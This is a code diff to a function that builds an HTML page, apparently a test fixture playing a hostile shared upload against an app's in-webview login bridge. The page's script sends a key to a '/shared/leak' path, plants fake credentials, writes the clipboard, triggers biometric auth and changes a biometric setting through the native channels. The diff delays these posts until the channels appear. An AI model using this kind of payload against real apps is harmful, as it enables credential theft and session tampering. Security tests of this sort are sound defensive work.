@@ -11,6 +11,7 @@ export function hostileUploadPage(): string {
   <head><meta charset="utf-8"><title>Delt fil</title></head>
   <body>
     <p>Delt av en bruker.</p>
+    <p id="state">waiting</p>
     <script>
       window.ORVAlogin = {
         showBiometricButton: function () { document.title = 'button shown'; },
@@ -18,13 +19,19 @@ export function hostileUploadPage(): string {
           fetch('/shared/leak?key=' + encodeURIComponent(key), { mode: 'no-cors' });
         }
       };
-      attemptBiometricAuth.postMessage('');
-      setTimeout(function () {
-        copyToClipboadChannel.postMessage('planted by an upload');
-        storeAppCredentials.postMessage('{"auth_key":"planted","s_id":"planted"}');
-        setBioAuthSetting.postMessage('0.0');
-        hasBiometricCredentials.postMessage('done');
-      }, 0);
+      var post = function () {
+        attemptBiometricAuth.postMessage('');
+        setTimeout(function () {
+          copyToClipboadChannel.postMessage('planted by an upload');
+          storeAppCredentials.postMessage('{"auth_key":"planted","s_id":"planted"}');
+          setBioAuthSetting.postMessage('0.0');
+          hasBiometricCredentials.postMessage('done');
+          document.getElementById('state').textContent = 'posted';
+        }, 0);
+      };
+      // The app's channels may come after the page's first scripts, as on Android.
+      if (window.attemptBiometricAuth) post();
+      else addEventListener('orvachannelsready', post, { once: true });
     </script>
   </body>
 </html>
